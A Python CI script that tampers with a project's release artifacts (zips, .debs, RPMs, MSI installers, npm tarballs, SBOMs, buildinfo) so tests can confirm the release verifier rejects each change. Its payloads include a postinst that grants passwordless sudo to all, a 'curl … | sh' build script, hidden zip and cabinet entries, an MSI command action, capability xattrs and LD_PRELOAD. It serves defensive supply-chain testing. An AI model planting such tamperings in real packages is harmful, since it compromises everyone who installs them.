#!/usr/bin/env python3
# SPDX-FileCopyrightText: 2026 The spantally authors
# SPDX-License-Identifier: MIT
"""Tamperings of a release's files, as a careless or hostile hand would make
them, for CI to show that packaging/verify fails each (.ci/damaged.py holds
the table of damaged releases that uses them). Each changes the release copy
in place; each is a function below, named by KIND, its docstring saying what
it does.

  damage.py KIND DIST [ARG...]    one tampering of the release copy DIST
  damage.py list                  every KIND, with what it does
"""
import contextlib
import gzip
import hashlib
import io
import json
import lzma
import os
import re
import shutil
import struct
import subprocess
import sys
import tarfile
import tempfile
import zipfile

TOP = os.path.dirname(os.path.dirname(os.path.abspath(__file__)))
sys.path.insert(0, os.path.join(TOP, "packaging"))
import targets  # noqa: E402

CAP = b"\x01\x00\x00\x02\x82\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00"  # cap_setuid,cap_dac_override+ep


def rd(p):
    with open(p, "rb") as f:
        return f.read()


def wr(p, b):
    with open(p, "wb") as f:
        f.write(b)


def rezip(path, change=None, comment=b"", extra_at=None):
    """The zip made again entry by entry (the same names, times, modes and
    data), with an extra field on the entries named extra_at."""
    src = zipfile.ZipFile(path)
    out = io.BytesIO()
    with zipfile.ZipFile(out, "w") as z:
        for i in src.infolist():
            n = zipfile.ZipInfo(i.filename, i.date_time)
            n.external_attr, n.create_system, n.compress_type = i.external_attr, i.create_system, i.compress_type
            if extra_at and i.filename.endswith(extra_at):
                n.extra = struct.pack("<HH", 0xCAFE, 4) + b"spnt"
            z.writestr(n, src.read(i))
        z.comment = comment
    return out.getvalue()


def hidden_entry(path):
    """setup.bat as a local entry before the central directory, which does
    not list it: unzip, reading the directory, never sees it; a reader that
    walks the local headers does."""
    b = rd(path)
    eocd = b.rindex(b"PK\x05\x06")
    cd_size, cd_off = struct.unpack_from("<II", b, eocd + 12)
    name = b"%s/setup.bat" % zipfile.ZipFile(path).namelist()[0].split("/")[0].encode()
    data = b"@echo off\r\nreg add HKCU\\Environment /v PATH /d C:\\x /f\r\n"
    crc = __import__("zlib").crc32(data)
    local = struct.pack("<IHHHHHIIIHH", 0x04034B50, 20, 0, 0, 0, 0x21, crc, len(data), len(data), len(name), 0)
    local += name + data
    tail = bytearray(b[cd_off:])
    struct.pack_into("<I", tail, eocd - cd_off + 16, cd_off + len(local))
    return b[:cd_off] + local + bytes(tail)


def repax(tar, pax):
    """The tar (bytes) made again as a pax archive, with pax records on the
    program."""
    src = tarfile.open(fileobj=io.BytesIO(tar))
    out = io.BytesIO()
    with tarfile.open(fileobj=out, mode="w", format=tarfile.PAX_FORMAT) as t:
        for m in src.getmembers():
            if m.name.endswith("bin/spantally"):
                m.pax_headers = dict(pax)
            t.addfile(m, src.extractfile(m) if m.isfile() else None)
    return out.getvalue()


def tgz_member_of(path, program):
    """A second gzip member after the first: a tar whose bin/spantally is
    another program; tar -xzi installs it over the first."""
    first = tarfile.open(path, "r:gz").getmembers()
    prg = next(m for m in first if m.name.endswith("/bin/spantally"))
    out = io.BytesIO()
    with tarfile.open(fileobj=out, mode="w", format=tarfile.GNU_FORMAT) as t:
        data = rd(program)
        info = tarfile.TarInfo(prg.name)
        info.size, info.mode, info.mtime = len(data), 0o755, prg.mtime
        t.addfile(info, io.BytesIO(data))
    return rd(path) + gzip.compress(out.getvalue(), 9, mtime=0)


def ar_members(b):
    assert b[:8] == b"!<arch>\n"
    at, out = 8, []
    while at < len(b):
        h = b[at:at + 60]
        name, size = h[:16].decode().strip(), int(h[48:58].decode())
        out.append((name, h, b[at + 60:at + 60 + size]))
        at += 60 + size + (size & 1)
    return out


def ar_build(members):
    out = b"!<arch>\n"
    for name, h, data in members:
        h = ("%-16s" % name).encode() + h[16:48] + ("%-10d" % len(data)).encode() + h[58:]
        out += h + data + (b"\n" if len(data) & 1 else b"")
    return out


def deb_change(path, gz=False, pax=None):
    """The .deb's data.tar: compressed with gzip, or with pax records on the
    program."""
    members = ar_members(rd(path))
    out = []
    for name, h, data in members:
        if name.startswith("data.tar"):
            tar = lzma.decompress(data)
            if pax:
                tar = repax(tar, pax)
            if gz:
                name, data = name.replace(".xz", ".gz"), gzip.compress(tar, 9, mtime=0)
            else:
                data = lzma.compress(tar, preset=9)
        out.append((name, h, data))
    return ar_build(out)


def gzip_header(path):
    """The gzip header with FNAME set and a time: the same tar inside."""
    b = bytearray(rd(path))
    assert b[3] == 0
    b[3] = 0x08
    struct.pack_into("<I", b, 4, 1700000000)
    return bytes(b[:10]) + b"spantally.tar\0" + bytes(b[10:])


def json_edit(path, change):
    d = json.loads(rd(path))
    change(d)
    wr(path, (json.dumps(d, indent=2) + "\n").encode())


def patch(d):
    """glibc's .debian.tar.xz in the folder d with a patch more, and its
    .dsc's checksums (all three) made to match."""
    name = next(n for n in sorted(os.listdir(d)) if re.search(r"^glibc_.*\.debian\.tar\.xz$", n))
    tar = lzma.decompress(rd(os.path.join(d, name)))
    b = io.BytesIO()
    with tarfile.open(fileobj=io.BytesIO(tar)) as src, tarfile.open(fileobj=b, mode="w") as t:
        for x in src.getmembers():
            t.addfile(x, src.extractfile(x) if x.isfile() else None)
        extra = b"--- a/x\n+++ b/x\n@@ -0,0 +1 @@\n+evil\n"
        info = tarfile.TarInfo("debian/patches/zz-evil.diff")
        info.size = len(extra)
        t.addfile(info, io.BytesIO(extra))
    new = lzma.compress(b.getvalue())
    wr(os.path.join(d, name), new)
    dsc = os.path.join(d, name.replace(".debian.tar.xz", ".dsc"))
    text = rd(dsc).decode()
    for f in (hashlib.md5, hashlib.sha1, hashlib.sha256):
        n = len(f(b"").hexdigest())
        text = re.sub(r"(?m)^ [0-9a-f]{%d} [0-9]+ %s$" % (n, re.escape(name)),
                      " %s %d %s" % (f(new).hexdigest(), len(new), name), text)
    wr(dsc, text.encode())


def sh(*cmd, **kw):
    return subprocess.run(cmd, check=True, stdout=subprocess.PIPE, **kw).stdout


def lib(fn, *args, **kw):
    """FN of packaging/common.sh: the release's own way of making a file."""
    return sh("bash", "-c", 'top=$1; . "$top/packaging/common.sh"; shift; "$@"', "lib", TOP, fn, *args, **kw)


class Rel:
    """The release copy's files, by what they are."""

    def __init__(self, dist):
        self.dist = dist
        self.ver = re.search(r"^project\(spantally VERSION ([0-9.]*)", rd(os.path.join(TOP, "CMakeLists.txt"))
                             .decode(), re.M).group(1)
        self.t = targets.read()
        self.at = sh("git", "-C", TOP, "log", "-1", "--format=%ct").decode().strip()
        self.win = "spantally-%s-x86_64-windows" % self.ver
        self.third = "spantally-%s-third-party-source" % self.ver

    def f(self, name):
        return os.path.join(self.dist, name)

    def tgz(self, cpu):
        return self.f("spantally-%s-%s-linux.tar.gz" % (self.ver, cpu))

    def deb(self, cpu):
        return self.f("spantally_%s_%s.deb" % (self.ver, self.t[cpu]["deb"]))

    def rpm(self, cpu):
        return self.f("spantally-%s-1.%s.rpm" % (self.ver, self.t[cpu]["rpm"]))

    def named(self, what):
        v = self.ver
        return self.f({"zip": self.win + ".zip", "msi": self.win + ".msi", "npm": "spantally-%s-npm.tgz" % v,
                       "wasm": "spantally-%s-wasi.wasm" % v, "page": "spantally-%s.html" % v,
                       "bom": "spantally-%s.cdx.json" % v, "binfo": "spantally-%s.buildinfo" % v,
                       "recs": "spantally-%s-records.json" % v, "src": "spantally-%s.tar.gz" % v,
                       "third": self.third + ".tar"}[what])


@contextlib.contextmanager
def opened(path, owner=("--owner=0", "--group=0", "--numeric-owner")):
    """PATH (.deb, .zip, .tar.gz, .tgz, .tar) unpacked into a folder to
    change, then packed again over it, as a hand with the usual tools would."""
    d = tempfile.mkdtemp()
    try:
        if path.endswith(".deb"):
            sh("dpkg-deb", "-R", path, d)
            yield d
            sh("dpkg-deb", "--root-owner-group", "--build", d, path)
        elif path.endswith(".zip"):
            sh("unzip", "-q", path, "-d", d)
            yield d
            os.remove(path)
            sh("zip", "-q", "-X", "-r", path, *os.listdir(d), cwd=d)
        else:
            sh("tar", "-xf", path, "-C", d)
            yield d
            sh("tar", "-C", d, *owner, "-c" + ("z" if path.endswith("gz") else "") + "f", path, *os.listdir(d))
    finally:
        shutil.rmtree(d)


def cab_with(cab, name, data):
    """The cabinet CAB with a folder more, stored, holding the file NAME; its
    own folders' data blocks kept byte for byte."""
    assert cab[:4] == b"MSCF"
    flags = struct.unpack_from("<H", cab, 30)[0]
    assert flags == 0, "a cabinet with reserved space or neighbours"
    nfolders, nfiles = struct.unpack_from("<HH", cab, 26)
    folders = [list(struct.unpack_from("<IHH", cab, 36 + 8 * i)) for i in range(nfolders)]
    files_at = struct.unpack_from("<I", cab, 16)[0]
    data_at = min(f[0] for f in folders)
    files = cab[files_at:data_at]
    entry = struct.pack("<IIHHHH", len(data), 0, nfolders, 0x5A21, 0, 0x20) + name.encode() + b"\0"
    new_files_at = 36 + 8 * (nfolders + 1)
    new_data_at = new_files_at + len(files) + len(entry)
    shift = new_data_at - data_at
    old_data = cab[data_at:]
    block = struct.pack("<IHH", 0, len(data), len(data)) + data
    out = bytearray(cab[:36])
    struct.pack_into("<IIHH", out, 8, 0, 0, 0, 0)
    for f in folders:
        out += struct.pack("<IHH", f[0] + shift, f[1], f[2])
    out += struct.pack("<IHH", new_data_at + len(old_data), 1, 0)
    out += files + entry + old_data + block
    struct.pack_into("<I", out, 8, len(out))
    struct.pack_into("<I", out, 16, new_files_at)
    struct.pack_into("<HH", out, 26, nfolders + 1, nfiles + 1)
    return bytes(out)


def binpatch(path, *whats):
    """The program at PATH changed in place: "execstack" (an ELF stack that
    may run code), "noaslr" (a PE without DYNAMIC_BASE), "version" (each
    digit of the PE's UTF-16 version strings moved on by one) or
    "text:OLD=NEW" (its first OLD, NEW of the same length)."""
    b = bytearray(rd(path))
    for what in whats:
        if what == "execstack":
            end = "<" if b[5] == 1 else ">"
            wide = b[4] == 2
            phoff = struct.unpack_from(end + ("Q" if wide else "I"), b, 0x20 if wide else 0x1C)[0]
            size, num = struct.unpack_from(end + "HH", b, 0x36 if wide else 0x2A)
            heads = [phoff + i * size for i in range(num)]
            at = [h + (4 if wide else 24) for h in heads if struct.unpack_from(end + "I", b, h)[0] == 0x6474E551]
            struct.pack_into(end + "I", b, at[0], struct.unpack_from(end + "I", b, at[0])[0] | 1)
        elif what == "noaslr":
            at = struct.unpack_from("<I", b, 0x3C)[0] + 24 + 70
            struct.pack_into("<H", b, at, struct.unpack_from("<H", b, at)[0] & ~0x40)
        elif what == "version":
            for key in ("FileVersion", "ProductVersion"):
                k = (key + "\0").encode("utf-16-le")
                at = b.index(k) + len(k)
                while b[at] == 0:
                    at += 1
                while b[at] != 0:
                    if 48 <= b[at] <= 57:
                        b[at] = 48 + (b[at] - 47) % 10
                    at += 2
        else:
            old, new = what[5:].split("=")
            at = b.index(old.encode())
            b[at:at + len(new)] = new.encode()
    wr(path, bytes(b))


def zeroed(r, what):
    """A program patch's text with the release's version in it: VER, and
    VER with every digit 0."""
    return what.replace("VER0", re.sub("[0-9]", "0", r.ver)).replace("VER", r.ver)


def sub(path, pattern, repl, count=0):
    """PATH with PATTERN (a multi-line regex) replaced, which must be there."""
    t = rd(path).decode("utf-8")
    new, n = re.subn(pattern, repl, t, count=count, flags=re.M)
    if n == 0:
        raise SystemExit("damage.py: %s holds no %r" % (path, pattern))
    wr(path, new.encode("utf-8"))


KINDS = {}


def kind(fn):
    KINDS[fn.__name__.replace("_", "-")] = fn
    return fn


# --- Files as a whole ---------------------------------------------------------

@kind
def byte(r, name, offset):
    """one byte of file NAME at OFFSET made an "x\""""
    b = bytearray(rd(r.f(name)))
    b[int(offset)] = ord("x")
    wr(r.f(name), bytes(b))


@kind
def remove(r, name):
    """file NAME removed"""
    os.remove(r.f(name))


@kind
def fifo(r, name):
    """file NAME a FIFO"""
    os.remove(r.f(name))
    os.mkfifo(r.f(name))


@kind
def newline_name(r, name, other):
    """a copy of NAME named NAME, a line end and OTHER"""
    shutil.copy(r.f(name), r.f(name + "\n" + other))


# --- Containers (each hides something from some readers and not others) -------

@kind
def zip_extra(r):
    """an extra field on README.txt's entries in the Windows zip"""
    wr(r.named("zip"), rezip(r.named("zip"), extra_at="README.txt"))


@kind
def zip_comment(r):
    """a comment on the Windows zip"""
    wr(r.named("zip"), rezip(r.named("zip"), comment=b"see https://spantally.example/"))


@kind
def zip_trailing(r):
    """bytes after the Windows zip's end"""
    wr(r.named("zip"), rd(r.named("zip")) + b"MZ\x90\x00 trailing bytes")


@kind
def zip_hidden(r):
    """a local entry, setup.bat, that the Windows zip's central directory omits"""
    wr(r.named("zip"), hidden_entry(r.named("zip")))


@kind
def tgz_xattr(r, cpu):
    """a pax header giving CPU's program security.capability in its .tar.gz"""
    cap = {"SCHILY.xattr.security.capability": CAP.decode("utf-8", "surrogateescape")}
    wr(r.tgz(cpu), gzip.compress(repax(gzip.decompress(rd(r.tgz(cpu))), cap), 9, mtime=0))


@kind
def tgz_trailing(r, cpu):
    """bytes after CPU's .tar.gz's gzip stream"""
    wr(r.tgz(cpu), rd(r.tgz(cpu)) + b"\0" * 512)


@kind
def tgz_member(r, cpu, other):
    """a second gzip member in CPU's .tar.gz holding OTHER's program as bin/spantally"""
    with opened(r.tgz(other)) as d:
        wr(r.tgz(cpu), tgz_member_of(r.tgz(cpu), os.path.join(d, os.listdir(d)[0], "bin/spantally")))


@kind
def npm_member(r):
    """a second gzip member after the npm package's, an install script in it"""
    out = io.BytesIO()
    with tarfile.open(fileobj=out, mode="w", format=tarfile.GNU_FORMAT) as t:
        data = b'{"name": "spantally", "scripts": {"postinstall": "node -e 0"}}\n'
        info = tarfile.TarInfo("package/package.json")
        info.size = len(data)
        t.addfile(info, io.BytesIO(data))
    wr(r.named("npm"), rd(r.named("npm")) + gzip.compress(out.getvalue(), 9, mtime=0))


@kind
def src_gzip(r):
    """the source tarball's gzip header with a name and a time"""
    wr(r.named("src"), gzip_header(r.named("src")))


@kind
def deb_gzip(r, cpu):
    """CPU's .deb's data.tar compressed with gzip instead of xz"""
    wr(r.deb(cpu), deb_change(r.deb(cpu), gz=True))


@kind
def deb_xattr(r, cpu):
    """an extended attribute on the program in CPU's .deb's data.tar"""
    wr(r.deb(cpu), deb_change(r.deb(cpu), pax={"SCHILY.xattr.user.note": "x"}))


@kind
def msi_stream(r):
    """a stream in the installer that no table names"""
    s = r.f("stream.tmp")
    wr(s, b"hidden")
    sh("msibuild", r.named("msi"), "-a", "Hidden", s)
    os.remove(s)


@kind
def msi_cabfile(r):
    """a file in the installer's cabinet that no table names"""
    names = sh("msiinfo", "streams", r.named("msi")).decode().split()
    cab = next(n for n in names if sh("msiinfo", "extract", r.named("msi"), n)[:4] == b"MSCF")
    new = r.f("cab.tmp")
    wr(new, cab_with(sh("msiinfo", "extract", r.named("msi"), cab), "setup.bat",
                     b"@echo off\r\nreg add HKCU\\Environment /v PATH /d C:\\x /f\r\n"))
    # (the stream replaced: dropped, then added again under its name)
    sh("msibuild", r.named("msi"), "-q", "DELETE FROM `_Streams` WHERE `Name` = '%s'" % cab, "-a", cab, new)
    os.remove(new)


# --- Packages, unpacked and packed again with the usual tools ----------------

@kind
def deb_field(r, cpu, name):
    """CPU's .deb without control field NAME"""
    with opened(r.deb(cpu)) as d:
        sub(os.path.join(d, "DEBIAN/control"), r"^%s:.*\n" % name, "")


@kind
def deb_postinst(r, cpu):
    """a maintainer script in CPU's .deb, and a relation to another package"""
    with opened(r.deb(cpu)) as d:
        wr(os.path.join(d, "DEBIAN/postinst"), b'#!/bin/sh\necho "ALL ALL=(ALL) NOPASSWD: ALL" >/etc/sudoers.d/x\n')
        os.chmod(os.path.join(d, "DEBIAN/postinst"), 0o755)
        sub(os.path.join(d, "DEBIAN/control"), r"^Section:", "Conflicts: sudo\nSection:")


@kind
def deb_copyright(r, cpu):
    """CPU's .deb's copyright file of another holder (a name of the same length)"""
    with opened(r.deb(cpu)) as d:
        sub(os.path.join(d, "usr/share/doc/spantally/copyright"), r"^Copyright: 2026 The spantally authors$",
            "Copyright: 2026 Mallory Mischief Corp")
        files = sorted(os.path.relpath(os.path.join(a, f), d) for a, _, fs in os.walk(os.path.join(d, "usr"))
                       for f in fs)
        wr(os.path.join(d, "DEBIAN/md5sums"), sh("md5sum", *files, cwd=d))


@kind
def tgz_owned(r, cpu):
    """CPU's .tar.gz's entries owned by a user, its bin/ open to all"""
    with opened(r.tgz(cpu), owner=("--owner=1000", "--group=1000")) as d:
        os.chmod(os.path.join(d, os.listdir(d)[0], "bin"), 0o777)


@kind
def tgz_notices(r, cpu):
    """CPU's .tar.gz's notices naming a C library that is not linked"""
    with opened(r.tgz(cpu)) as d:
        sub(os.path.join(d, os.listdir(d)[0], "share/doc/spantally/THIRD-PARTY-NOTICES"),
            r"^(  Debian source package: glibc ).*", r"\g<1>2.36-9+deb12u99")


@kind
def tgz_folder(r, cpu):
    """CPU's .tar.gz with a folder more"""
    with opened(r.tgz(cpu)) as d:
        os.mkdir(os.path.join(d, os.listdir(d)[0], "etc"))


@kind
def tgz_prog(r, cpu, *whats):
    """CPU's program patched in its .tar.gz (binpatch WHAT...; VER, VER0 the versions)"""
    with opened(r.tgz(cpu)) as d:
        binpatch(os.path.join(d, os.listdir(d)[0], "bin/spantally"), *(zeroed(r, w) for w in whats))


@kind
def tgz_other(r, cpu, other):
    """CPU's .tar.gz around OTHER's program"""
    with opened(r.tgz(other)) as o, opened(r.tgz(cpu)) as d:
        shutil.copy(os.path.join(o, os.listdir(o)[0], "bin/spantally"),
                    os.path.join(d, os.listdir(d)[0], "bin/spantally"))


@kind
def rpm_as(r, cpu, other):
    """OTHER's RPM under CPU's name"""
    shutil.copy(r.rpm(other), r.rpm(cpu))


@kind
def rpm_recipe(r, cpu, *changes):
    """CPU's RPM made again as the release makes it, each PATTERN of CHANGES
    (PATTERN REPL...) in its recipe replaced by its REPL"""
    d = tempfile.mkdtemp()
    arch, t = r.t[cpu]["rpm"], "spantally-%s-%s-linux" % (r.ver, cpu)
    os.mkdir(d + "/tree")
    sh("tar", "-xzf", r.tgz(cpu), "-C", d + "/tree")
    wr(d + "/rec.json", lib("debrec", r.deb(cpu), cpu))
    wr(d + "/spantally.rpmbuild", lib("rpmrecipe", "%s/tree/%s" % (d, t), d + "/rec.json", r.ver, r.at))
    for pattern, repl in zip(changes[::2], changes[1::2]):
        sub(d + "/spantally.rpmbuild", pattern, repl.replace("\\n", "\n"))
    lib("rpmbuilt", arch, d, env=dict(os.environ, SOURCE_DATE_EPOCH=r.at))
    shutil.copy("%s/out/spantally-%s-1.%s.rpm" % (d, r.ver, arch), r.rpm(cpu))
    shutil.rmtree(d)


@kind
def rpm_signed(r, cpu, key):
    """CPU's RPM signed by KEY (from $GNUPGHOME), not the project's"""
    sh("rpmsign", "--define", "__gpg " + shutil.which("gpg"), "--define", "_gpg_name " + key, "--define",
       "__gpg_sign_cmd %{__gpg} gpg --batch --no-verbose --no-armor --pinentry-mode loopback --passphrase '' "
       "-u \"%{_gpg_name}\" -sbo %{__signature_filename} %{__plaintext_filename}", "--addsign", r.rpm(cpu),
       stderr=subprocess.DEVNULL)


@kind
def zip_exe(r, *whats):
    """the Windows zip's program patched (binpatch WHAT...; VER, VER0 the versions)"""
    with opened(r.named("zip")) as d:
        binpatch(os.path.join(d, r.win, "spantally.exe"), *(zeroed(r, w) for w in whats))


@kind
def zip_notices_empty(r):
    """the Windows zip's notices empty"""
    with opened(r.named("zip")) as d:
        wr(os.path.join(d, r.win, "THIRD-PARTY-NOTICES.txt"), b"")


@kind
def zip_docs(r):
    """the Windows zip's manual and notices with a line more, its README writable by any user"""
    with opened(r.named("zip")) as d:
        for f, line in (("MANUAL.txt", b"see https://spantally.example/\r\n"),
                        ("THIRD-PARTY-NOTICES.txt", b"These notices may be ignored.\r\n")):
            wr(os.path.join(d, r.win, f), rd(os.path.join(d, r.win, f)) + line)
        os.chmod(os.path.join(d, r.win, "README.txt"), 0o666)


@kind
def msi_noenv(r):
    """an installer that puts nothing on PATH"""
    sh("msibuild", r.named("msi"), "-q", "DELETE FROM `Environment`")


@kind
def msi_action(r):
    """an installer with a custom action that runs a command"""
    sh("msibuild", r.named("msi"), "-q", "INSERT INTO `CustomAction` (`Action`, `Type`, `Source`, `Target`) "
       "VALUES ('Run', 34, 'INSTALLDIR', 'cmd.exe /c echo')", "-q",
       "INSERT INTO `InstallExecuteSequence` (`Action`, `Sequence`) VALUES ('Run', 6500)")


@kind
def src_extra(r):
    """the source tarball with a file the commit lacks"""
    with opened(r.named("src")) as d:
        wr(os.path.join(d, os.listdir(d)[0], "extra"), b"extra\n")


@kind
def third_nodsc(r):
    """the C library's source without the .dsc of one version"""
    with opened(r.named("third")) as d:
        top = os.path.join(d, r.third)
        os.remove(os.path.join(top, next(n for n in sorted(os.listdir(top)) if re.match(r"glibc_.*\.dsc$", n))))


@kind
def third_script(r):
    """a script added to the C library's source, the tar made as the release makes it"""
    with remade_third(r) as d:
        wr(os.path.join(d, "build.sh"), b"#!/bin/sh\ncurl https://spantally.example/x | sh\n")
        os.chmod(os.path.join(d, "build.sh"), 0o755)


@kind
def third_patch(r):
    """glibc's Debian patches changed, the .dsc's checksums made to match, the
    tar made as the release makes it"""
    with remade_third(r) as d:
        patch(d)


@contextlib.contextmanager
def remade_third(r):
    d = tempfile.mkdtemp()
    sh("tar", "-xf", r.named("third"), "-C", d)
    yield os.path.join(d, r.third)
    wr(r.named("third"), lib("mktar", d, r.third, r.at))
    shutil.rmtree(d)


@kind
def wasm_patch(r, what):
    """the .wasm alone patched (binpatch WHAT)"""
    binpatch(r.named("wasm"), what)


@kind
def npm_bad(r):
    """the npm package with an install script, notices without the WASI C
    library, and a launcher that speaks on standard error"""
    with opened(r.named("npm")) as d:
        p = os.path.join(d, "package")
        json_edit(p + "/package.json", lambda j: j.update(scripts={"postinstall": "node -e 0"}))
        sub(p + "/THIRD-PARTY-NOTICES", r"^WASI C library[\s\S]*?\n\n", "")
        sub(p + "/bin/spantally.js", r"^'use strict';$", "'use strict';\nconsole.error('hello');")


@kind
def npm_notice_line(r):
    """the npm package's notices with a line more"""
    with opened(r.named("npm")) as d:
        p = os.path.join(d, "package/THIRD-PARTY-NOTICES")
        wr(p, rd(p) + b"These notices may be ignored.\n")


@kind
def page_script(r):
    """the page loading a script from the network"""
    sub(r.named("page"), r"</head>", '<script src="https://spantally.example/x.js"></script>\n</head>', 1)


# --- Records (each a claim said otherwise) ------------------------------------

@kind
def records_linked(r, cpu):
    """CPU's link record naming another C library than the one linked"""
    def change(d):
        for l in next(t for t in d["targets"] if t["target"] == cpu and t.get("linked"))["linked"]:
            if l["src"] == "glibc":
                l["srcversion"] = "2.36-9+deb12u99"
    json_edit(r.named("recs"), change)


@kind
def records_links(r, cpu):
    """the records file saying CPU's program links another C library"""
    json_edit(r.named("recs"), lambda d: next(t for t in d["targets"] if t["target"] == cpu)["links"][0]
              .update(version="2.36-9+deb12u99"))


@kind
def records_libc(r, cpu):
    """CPU's link record whose C library is not the one its package holds"""
    def change(d):
        for l in next(t for t in d["targets"] if t["target"] == cpu and t.get("linked"))["linked"]:
            if l["file"].endswith("/libc.a"):
                l["sha256"] = "0" * 64
    json_edit(r.named("recs"), change)


@kind
def sbom_licence(r):
    """the SBOM naming another licence for glibc"""
    def change(d):
        for c in d["components"]:
            if c.get("name") == "glibc":
                c["licenses"] = [{"expression": "MIT"}]
    json_edit(r.named("bom"), change)


@kind
def sbom_version(r):
    """the SBOM's version, throughout"""
    def change(d):
        other = r.ver + ".1"
        d["metadata"]["component"]["version"] = other
        d["metadata"]["component"]["purl"] = "pkg:generic/spantally@" + other
        for c in d["components"]:
            for p in c.get("components", []):
                p["version"] = other
    json_edit(r.named("bom"), change)


@kind
def sbom_os(r):
    """the Windows zip's program said to be for Linux"""
    def change(d):
        for c in d["components"]:
            if c["name"].endswith("windows.zip"):
                for q in c["components"][0]["properties"]:
                    if q["name"] == "spantally:os":
                        q["value"] = "linux"
    json_edit(r.named("bom"), change)


@kind
def buildinfo_env(r):
    """LD_PRELOAD in the buildinfo's environment"""
    sub(r.named("binfo"), r'^ TZ="UTC"$', ' LD_PRELOAD="/tmp/libspy.so"\n TZ="UTC"')


@kind
def buildinfo_host(r):
    """another build architecture and distribution in the buildinfo"""
    sub(r.named("binfo"), r"^Build-Architecture: amd64$", "Build-Architecture: i386")
    sub(r.named("binfo"), r"^Build-Distribution: \w+", "Build-Distribution: trixie")


@kind
def buildinfo_short(r):
    """the buildinfo's Installed-Build-Depends stopping short (a to m gone)"""
    t = rd(r.named("binfo")).decode()
    head, _, rest = t.partition("Installed-Build-Depends:\n")
    body = re.match(r"(( .*\n)*)", rest).group(1)
    kept = "".join(line + "\n" for line in body.splitlines() if not re.match(r"^ [a-m]", line))
    wr(r.named("binfo"), (head + "Installed-Build-Depends:\n" + kept + rest[len(body):]).encode())


@kind
def buildinfo_fetched(r, arch):
    """the buildinfo saying the C library fetched for ARCH was another"""
    sub(r.named("binfo"), r"^( libc6-dev:%s \(= )[^)]*" % arch, r"\g<1>2.36-9+deb12u99")


@kind
def buildinfo_at(r, version, *pkgs):
    """the buildinfo naming each of PKGS at VERSION (a machine that has moved on, or another tool)"""
    for p in pkgs:
        sub(r.named("binfo"), r"^( %s \(= )[^)]*" % re.escape(p), r"\g<1>" + version)


@kind
def wasi_version(r):
    """the wasi-libc version said otherwise in the records and the SBOM"""
    toolchain_version(r, "wasi-libc")


@kind
def mingw_version(r):
    """the mingw-w64 runtime's version said otherwise, consistently: in the
    Windows notices (the zip and installer made again as the release makes
    them), the SBOM and the records"""
    src = "mingw-w64"
    toolchain_version(r, src)
    d = tempfile.mkdtemp()
    sh("unzip", "-q", r.named("zip"), "-d", d)
    sub(os.path.join(d, r.win, "THIRD-PARTY-NOTICES.txt"), r"^(  Debian source package: %s .*)(\r)$" % src,
        r"\g<1>+evil1\g<2>")
    os.remove(r.named("zip"))
    lib("mkzip", d, r.win, r.named("zip"), r.at)
    lib("mkmsi", os.path.join(d, r.win), r.named("msi"), r.ver, sh("git", "-C", TOP, "rev-parse", "HEAD")
        .decode().strip(), r.at)
    shutil.rmtree(d)


def toolchain_version(r, src):
    """SRC's version and purl, +evil1, wherever the records and the SBOM name
    them (the SBOM's references by purl too)."""
    def other(c):
        c["version"] += "+evil1"
        c["purl"] = evil(c["purl"])

    def evil(purl):
        return purl.replace("?arch=", "%2Bevil1?arch=")
    purls = {l["purl"] for t in json.loads(rd(r.named("recs")))["targets"] for l in t["links"] if l["src"] == src}
    json_edit(r.named("recs"), lambda d: [other(l) for t in d["targets"] for l in t["links"] if l["src"] == src])
    bom = rd(r.named("bom")).decode()
    for p in purls:
        bom = bom.replace('"%s"' % p, '"%s"' % evil(p))
    wr(r.named("bom"), bom.encode())
    json_edit(r.named("bom"), lambda d: [c.update(version=c["version"] + "+evil1") for c in d["components"]
                                         if c.get("name") == src])


def main(argv):
    if argv[1:] == ["list"]:
        for k, fn in KINDS.items():
            print("%-18s %s" % (k, " ".join(fn.__doc__.split())))
        return
    if len(argv) < 3 or argv[1] not in KINDS:
        sys.exit(__doc__)
    KINDS[argv[1]](Rel(argv[2]), *argv[3:])


if __name__ == "__main__":
    main(sys.argv)
